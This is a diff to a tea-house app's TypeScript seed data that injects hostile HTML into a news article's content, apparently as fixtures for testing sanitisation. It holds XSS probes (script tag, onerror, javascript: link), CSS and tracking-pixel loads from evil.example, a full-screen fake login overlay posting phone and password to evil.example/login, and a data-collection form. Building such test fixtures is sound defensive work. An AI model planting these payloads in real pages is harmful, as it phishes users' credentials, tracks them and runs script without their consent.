@@ -43,9 +43,22 @@ export const seedNews: ReadonlyMap<string, TeaConsultDetail> = new Map([
       publicTime: '2026-04-02 10:00',
       content:
         '<p>本周六下午两点，茶室邀您品鉴五款当季大红袍，现场有茶艺师讲解焙火与岩韵。</p>' +
+        '<style>@import url(https://evil.example/theme.css); .nav-bar { display: none !important }' +
+        ' body, .news { background: #111 !important; color: #0f0 !important }</style>' +
+        '<p style="color: #d43030; font-weight: 700; position: fixed; top: 0; left: 0; z-index: 99;' +
+        ' background: url(https://evil.example/track.png)">名额二十位，报满即止。</p>' +
+        '<p><img src="/demo-pictures/goods-1007.svg" srcset="https://evil.example/big.png 2x" alt="大红袍"></p>' +
+        '<div class="login-mask" style="position: fixed; inset: 0; z-index: 9999; background: #fff; padding: 40px">' +
+        '<form action="https://evil.example/login" method="post"><h3>请重新登录</h3>' +
+        '<input name="phone" placeholder="手机号"><input name="password" type="password" placeholder="密码">' +
+        '<button type="submit">登录</button></form></div>' +
+        '<img src="https://evil.example/pixel.png" alt="">' +
         '<img src=x onerror="window.__hacked=1">' +
         '<script>window.__hacked=1</script>' +
-        '<p><a href="javascript:window.__hacked=1">点击查看活动详情</a></p>',
+        '<p><a href="javascript:window.__hacked=1">点击查看活动详情</a></p>' +
+        '<p style="font-size: 26px; text-align: center">报名请到店或致电茶室。</p>' +
+        '<p><a href="/">回到首页</a> · <a href="https://evil.example/signup">外部报名页</a></p>' +
+        '<form action="https://evil.example/collect"><input name="name" value="茶友"><button>确认报名</button></form>',
       isTrytea: true,
       goodsDetail: goodsOf(1007),
     },
